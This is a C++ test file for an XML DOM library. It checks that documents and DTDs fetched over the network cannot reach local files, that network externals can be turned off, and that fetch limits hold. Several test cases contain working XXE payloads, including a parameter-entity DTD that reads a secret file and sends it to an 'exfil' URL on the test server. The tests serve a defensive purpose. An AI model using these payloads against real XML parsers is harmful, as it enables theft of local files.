// Loading over the network: what a resource of network origin may reach,
// network externals turned off, and the limits on every fetch. The server
// is the test's own, on 127.0.0.1.
#include "DomTestSupport.h"

#include <functional>

using namespace domtest;

namespace {

// A text distinctive enough that finding it in a reason or a request can only mean the secret file
// was read.
constexpr const char* kSecret = "TOPSECRET-4711";

std::string FileUrl(const std::string& path) { return "file://" + path; }

bool Contains(const std::string& s, const std::string& part) { return s.find(part) != std::string::npos; }

// A result other than the expected one is reported but does not end the calling test. The value is
// not cleared here: the callers pass numbers and booleans, which own no memory.
void SetProperty(IXMLDOMDocument2* pDoc, const char* name, VARIANT value, HRESULT expected = S_OK) {
    Bstr n(name);
    EXPECT_EQ(expected, pDoc->setProperty(n.get(), value)) << name;
}

VARIANT I4(LONG l) {
    VARIANT v;
    VariantInit(&v);
    v.vt = VT_I4;
    v.lVal = l;
    return v;
}

VARIANT Bool(bool b) {
    VARIANT v;
    VariantInit(&v);
    v.vt = VT_BOOL;
    // VARIANT_TRUE is -1, not 1, so a C++ bool cannot simply be assigned.
    v.boolVal = b ? VARIANT_TRUE : VARIANT_FALSE;
    return v;
}

// A local secret, a local schema, and a server whose root is a directory of
// its own; the files it serves are written once its port is known.
struct NetworkFixture {
    // The secret lies outside the served directory, so the server cannot hand it out itself.
    // Members are built in the order declared: served must come before server, and local before
    // secret.
    TempDir local;
    TempDir served;
    HttpServer server{served.path()};
    std::string secret = local.File("secret.txt");

    NetworkFixture() {
        WriteFile(secret, kSecret);
        // A valid schema that accepts an empty r. Were it read, the documents naming it would
        // pass, so a refusal cannot be put down to a bad schema.
        WriteFile(local.File("local.xsd"),
                  "<xs:schema xmlns:xs='http://www.w3.org/2001/XMLSchema'><xs:element name='r'/></xs:schema>");
        WriteFile(local.File("plain.xml"), "<notASchema/>");
    }
    // Writes a served file; $SECRET, $LOCAL and $SERVER stand for the
    // secret's URL, the local directory's URL and the server's base URL.
    std::string Serve(const std::string& name, std::string text) {
        Substitute(&text);
        WriteFile(served.File(name), text);
        return server.Url(name);
    }
    // Unlike Serve, this returns a plain path, so the document loaded from it is of local origin.
    std::string Local(const std::string& name, std::string text) {
        Substitute(&text);
        WriteFile(local.File(name), text);
        return local.File(name);
    }
    void Substitute(std::string* p) const {
        // Texts join the server marker straight to a name, as in $SERVERok.dtd, so the base URL
        // has to end in a slash. The directory marker is followed by a slash in the texts
        // themselves.
        const std::pair<std::string, std::string> subs[] = {
            {"$SECRET", FileUrl(secret)}, {"$LOCAL", FileUrl(local.path())}, {"$SERVER", server.Url("")}};
        // The search starts again from the front after each replacement. It ends because no
        // replacement contains its own marker; one that did would loop for ever.
        for (auto& [from, to] : subs)
            for (size_t i; (i = p->find(from)) != std::string::npos;) p->replace(i, from.size(), to);
    }
    // Nothing of the secret left the machine, and nothing asked for it.
    void ExpectNothingSent() const {
        // The word "exfil" catches a request that was made even if it carried nothing, and the
        // second check catches the secret under whatever name it was asked for.
        for (const std::string& r : server.Requests()) {
            EXPECT_FALSE(Contains(r, "exfil")) << r;
            EXPECT_FALSE(Contains(r, kSecret)) << r;
        }
    }
};

}  // namespace

// Whatever came over the network is of network origin for all it names,
// at any depth, and no such reference reaches a local file.
TEST(DomNetwork, NetworkOriginNeverReachesLocalFiles) {
    struct Case {
        const char* what;
        // A function and not a text, because the URLs depend on the fixture's directories and
        // port, which do not exist until the case runs.
        std::function<std::string(NetworkFixture&)> document;  // its source
        bool validate;
    };
    const Case cases[] = {
        {"a document from the network hints at a local schema",
         [](NetworkFixture& f) {
             return f.Serve("hint.xml",
                            "<r xmlns:xsi='http://www.w3.org/2001/XMLSchema-instance' "
                            "xsi:noNamespaceSchemaLocation='$LOCAL/local.xsd'/>");
         },
         true},
        {"a local document's DTD from the network reads a file and sends it out",
         [](NetworkFixture& f) {
             // &#x25; stands for a percent sign, so x is not declared until %e; is expanded. By
             // then the value of f is part of its URL, and %x; would request it. The refusal has
             // to come when f is read.
             f.Serve("evil.dtd",
                     "<!ENTITY % f SYSTEM '$SECRET'>\n"
                     "<!ENTITY % e \"<!ENTITY &#x25; x SYSTEM '$SERVERexfil?d=%f;'>\">\n%e;\n%x;\n");
             return f.Local("doc.xml", "<!DOCTYPE r SYSTEM '$SERVERevil.dtd'><r/>");
         },
         false},
        {"a DTD from the network uses a local entity the document declared",
         [](NetworkFixture& f) {
             // Here the local document itself declares the local file, and the DTD from the
             // network merely uses it. The place of use must count, not just the place of
             // declaration.
             f.Serve("use.dtd", "<!ENTITY % e \"<!ENTITY &#x25; x SYSTEM '$SERVERexfil?d=%f;'>\">\n%e;\n%x;\n");
             return f.Local("doc.xml",
                            "<!DOCTYPE r [<!ENTITY % f SYSTEM '$SECRET'>"
                            "<!ENTITY % net SYSTEM '$SERVERuse.dtd'> %net;]><r/>");
         },
         false},
        {"a DTD from the network declares a local entity the document references",
         [](NetworkFixture& f) {
             // The reverse of the case before: the declaration comes from the network and the
             // reference stands in the local document.
             f.Serve("gen.dtd", "<!ENTITY leak SYSTEM '$SECRET'>");
             return f.Local("doc.xml", "<!DOCTYPE r SYSTEM '$SERVERgen.dtd'><r>&leak;</r>");
         },
         false},
        {"a DTD from the network wraps a local entity in one of its own",
         [](NetworkFixture& f) {
             // The document declares leak and references wrap, both of which look harmless from
             // there. The reference to leak sits inside text that came from the network, and that
             // must decide.
             f.Serve("wrap.dtd", "<!ENTITY wrap '[&leak;]'>");
             return f.Local("doc.xml",
                            "<!DOCTYPE r SYSTEM '$SERVERwrap.dtd' [<!ENTITY leak SYSTEM '$SECRET'>]><r>&wrap;</r>");
         },
         false},
        {"an external entity from the network references a local one",
         [](NetworkFixture& f) {
             f.Serve("part.xml", "<p>&leak;</p>");
             return f.Local("doc.xml",
                            "<!DOCTYPE r [<!ENTITY leak SYSTEM '$SECRET'><!ENTITY part SYSTEM '$SERVERpart.xml'>]>"
                            "<r>&part;</r>");
         },
         false},
        {"a schema from the network includes a local schema",
         [](NetworkFixture& f) {
             // The local file is two steps away: the document names net.xsd, which includes it.
             // Validation has to be on, as schemas are not consulted otherwise.
             f.Serve("net.xsd",
                     "<xs:schema xmlns:xs='http://www.w3.org/2001/XMLSchema'>"
                     "<xs:include schemaLocation='$LOCAL/local.xsd'/></xs:schema>");
             return f.Local("doc.xml",
                            "<r xmlns:xsi='http://www.w3.org/2001/XMLSchema-instance' "
                            "xsi:noNamespaceSchemaLocation='$SERVERnet.xsd'/>");
         },
         true},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.what);
        // A new fixture for each case, so the request log checked at the end holds that case's
        // requests and no others.
        NetworkFixture f;
        auto doc = NewDocument();
        LoadResult r = Load(doc.get(), c.document(f), c.validate, true);
        EXPECT_FALSE(r.loaded);
        EXPECT_TRUE(Contains(r.reason, "may not read local files")) << r.reason;
        // A parser may quote the text it stumbles on, so the reason is a way out for the secret as
        // well.
        EXPECT_FALSE(Contains(r.reason, kSecret)) << r.reason;
        f.ExpectNothingSent();
    }
}

// A document from the network that hints at local files learns nothing of
// them: a missing file, one that is not XML and one that is not a schema
// give the same answer, as none is opened.
TEST(DomNetwork, LocalSchemaHintsAreRefusedAlike) {
    NetworkFixture f;
    // In order: a file that does not exist, one that is not XML, and one that is XML but not a
    // schema.
    const std::string hints[] = {f.local.File("absent.xsd"), f.secret, f.local.File("plain.xml")};
    std::string first;
    for (const std::string& hint : hints) {
        SCOPED_TRACE(hint);
        // The served name stays the same for all three hints, so the document's own URL cannot
        // make the reasons differ.
        std::string url = f.Serve("probe.xml",
                                  "<r xmlns:xsi='http://www.w3.org/2001/XMLSchema-instance' "
                                  "xsi:noNamespaceSchemaLocation='" + FileUrl(hint) + "'/>");
        auto doc = NewDocument();
        LoadResult r = Load(doc.get(), url);
        ASSERT_FALSE(r.loaded);
        std::string reason = r.reason;
        // The hinted URL is the one part that may differ, so it is masked with X before the
        // reasons are compared.
        for (size_t i; (i = reason.find(FileUrl(hint))) != std::string::npos;) reason.replace(i, FileUrl(hint).size(), "X");
        if (first.empty()) first = reason;
        EXPECT_EQ(first, reason);
    }
    EXPECT_TRUE(Contains(first, "may not read local files")) << first;
}

// Local documents keep their local externals; network externals may be
// turned off, and then nothing is fetched for a load.
TEST(DomNetwork, NetworkExternalsCanBeTurnedOff) {
    NetworkFixture f;
    // The DTD is written after the document that names it. This order does no harm, since nothing
    // is read until the load.
    std::string dtdDoc = f.Local("doc.xml", "<!DOCTYPE r SYSTEM '$SERVERok.dtd'><r>&word;</r>");
    f.Serve("ok.dtd", "<!ENTITY word 'from the network'>");
    std::string localDoc =
        f.Local("local.xml", "<!DOCTYPE r [<!ENTITY word SYSTEM '$LOCAL/word.txt'>]><r>&word;</r>");
    f.Local("word.txt", "from a file");

    auto doc = NewDocument();
    Bstr name("NetworkExternals");
    VARIANT v;
    VariantInit(&v);
    ASSERT_EQ(S_OK, doc->getProperty(name.get(), &v));
    EXPECT_EQ(VT_BOOL, v.vt);
    EXPECT_EQ(VARIANT_TRUE, v.boolVal);

    // Both documents are loaded with the property at its default first, which shows that the later
    // failure is due to the property and not to the files.
    LoadResult r = Load(doc.get(), dtdDoc, false, true);
    ASSERT_TRUE(r.loaded) << r.reason;
    EXPECT_EQ("from the network", Text(SelectOne(doc.get(), "/r").get()));
    r = Load(doc.get(), localDoc, false, true);
    ASSERT_TRUE(r.loaded) << r.reason;
    EXPECT_EQ("from a file", Text(SelectOne(doc.get(), "/r").get()));

    SetProperty(doc.get(), "NetworkExternals", Bool(false));
    // Taken after the loads above, so an unchanged count proves that the refused load did not even
    // contact the server.
    size_t cRequests = f.server.Requests().size();
    r = Load(doc.get(), dtdDoc, false, true);
    EXPECT_FALSE(r.loaded);
    EXPECT_TRUE(Contains(r.reason, "local files only")) << r.reason;
    EXPECT_TRUE(Contains(r.reason, "ok.dtd")) << r.reason;
    EXPECT_EQ(cRequests, f.server.Requests().size());
    r = Load(doc.get(), localDoc, false, true);
    ASSERT_TRUE(r.loaded) << r.reason;
    EXPECT_EQ("from a file", Text(SelectOne(doc.get(), "/r").get()));
    // A document named by its URL is still fetched; what it names is not.
    r = Load(doc.get(), f.Serve("plain.xml", "<r>plain</r>"), false, true);
    ASSERT_TRUE(r.loaded) << r.reason;
    // The relative name becomes an http URL through the document's own, so it is refused like one
    // written out in full.
    r = Load(doc.get(), f.Serve("with-dtd.xml", "<!DOCTYPE r SYSTEM 'ok.dtd'><r>&word;</r>"), false, true);
    EXPECT_FALSE(r.loaded);
    EXPECT_TRUE(Contains(r.reason, "local files only")) << r.reason;
}

// A server that answers late, trickles or never ends is cut off at the
// limits, for the document and for an external alike.
TEST(DomNetwork, FetchesStopAtTheirLimits) {
    using Connection = HttpServer::Connection;
    // The blank line that ends the headers is missing here, and the answers below send it together
    // with the start of the body.
    const std::string kHeaders = "HTTP/1.1 200 OK\r\nContent-Type: text/xml\r\nConnection: close\r\n";
    struct Case {
        const char* what;
        std::function<void(Connection&)> answer;
        const char* limit;
        LONG value;
        const char* reasonPart;
    };
    // The lambdas hold kHeaders by reference, which works because it outlives the loads. Their
    // early returns end an answer once the client has hung up.
    const Case cases[] = {
        {"headers that come late",
         [&](Connection& c) {
             if (c.Pause(20000)) c.Send(kHeaders + "\r\n<r/>");
         },
         "FetchTimeout", 2, "timed out"},
        {"a body that trickles",
         [&](Connection& c) {
             // The headers are sent at once, so this answer is not late but slow: single bytes
             // with long pauses, which the stall limit has to catch.
             if (!c.Send(kHeaders + "\r\n<r>")) return;
             for (int i = 0; i < 8 && c.Pause(3000); ++i)
                 if (!c.Send("x")) return;
         },
         "FetchStallTimeout", 1, "too slow"},
        {"a body without end",
         [&](Connection& c) {
             // No length is declared, so the excess shows only by counting what arrives. Up to
             // 1024 chunks of 64 KB, 64 MB in all, are offered against a limit of 1 << 20, which
             // is 1048576 bytes.
             if (!c.Send(kHeaders + "\r\n<r>")) return;
             std::string chunk(64 << 10, 'x');
             for (int i = 0; i < 1024; ++i)
                 if (!c.Send(chunk)) return;
         },
         "FetchMaxSize", 1 << 20, "larger than the limit of 1048576 bytes"},
        {"a body declared too large",
         [&](Connection& c) {
             // 67108864 is 64 MB, so the headers alone already tell that the body is over the
             // limit.
             if (!c.Send("HTTP/1.1 200 OK\r\nContent-Length: 67108864\r\nConnection: close\r\n\r\n<r>")) return;
             std::string chunk(64 << 10, 'x');
             for (int i = 0; i < 1024; ++i)
                 if (!c.Send(chunk)) return;
         },
         "FetchMaxSize", 1 << 20, "larger than the limit of 1048576 bytes"},
    };
    for (const Case& c : cases) {
        for (bool bAsDtd : {false, true}) {
            SCOPED_TRACE(std::string(c.what) + (bAsDtd ? ", as the DTD of a local document" : ", as the document"));
            NetworkFixture f;
            f.server.Handle("slow", c.answer);
            std::string source = bAsDtd ? f.Local("doc.xml", "<!DOCTYPE r SYSTEM '$SERVERslow'><r/>")
                                        : f.server.Url("slow");
            auto doc = NewDocument();
            // One limit is set for each case and the others keep their defaults, so the expected
            // reason points at the limit under test.
            SetProperty(doc.get(), c.limit, I4(c.value));
            LoadResult r = Load(doc.get(), source, false, true);
            EXPECT_FALSE(r.loaded);
            EXPECT_TRUE(Contains(r.reason, c.reasonPart)) << r.reason;
            // The reason must name the resource that was cut off, also when the document loaded
            // was a local one.
            EXPECT_TRUE(Contains(r.reason, f.server.Url("slow"))) << r.reason;
        }
    }
}

TEST(DomNetwork, LimitPropertiesTakePositiveNumbers) {
    auto doc = NewDocument();
    for (const char* name : {"FetchTimeout", "FetchStallTimeout", "FetchMaxSize"}) {
        SCOPED_TRACE(name);
        SetProperty(doc.get(), name, I4(0), E_INVALIDARG);
        // A boolean is refused for its type and not converted to a number.
        SetProperty(doc.get(), name, Bool(true), E_INVALIDARG);
        SetProperty(doc.get(), name, I4(7));
        Bstr n(name);
        VARIANT v;
        VariantInit(&v);
        ASSERT_EQ(S_OK, doc->getProperty(n.get(), &v));
        // The number may come back as VT_I8 or as a 32-bit value, so the type decides which member
        // of the union is read.
        EXPECT_EQ(7, v.vt == VT_I8 ? v.llVal : v.lVal);
    }
}
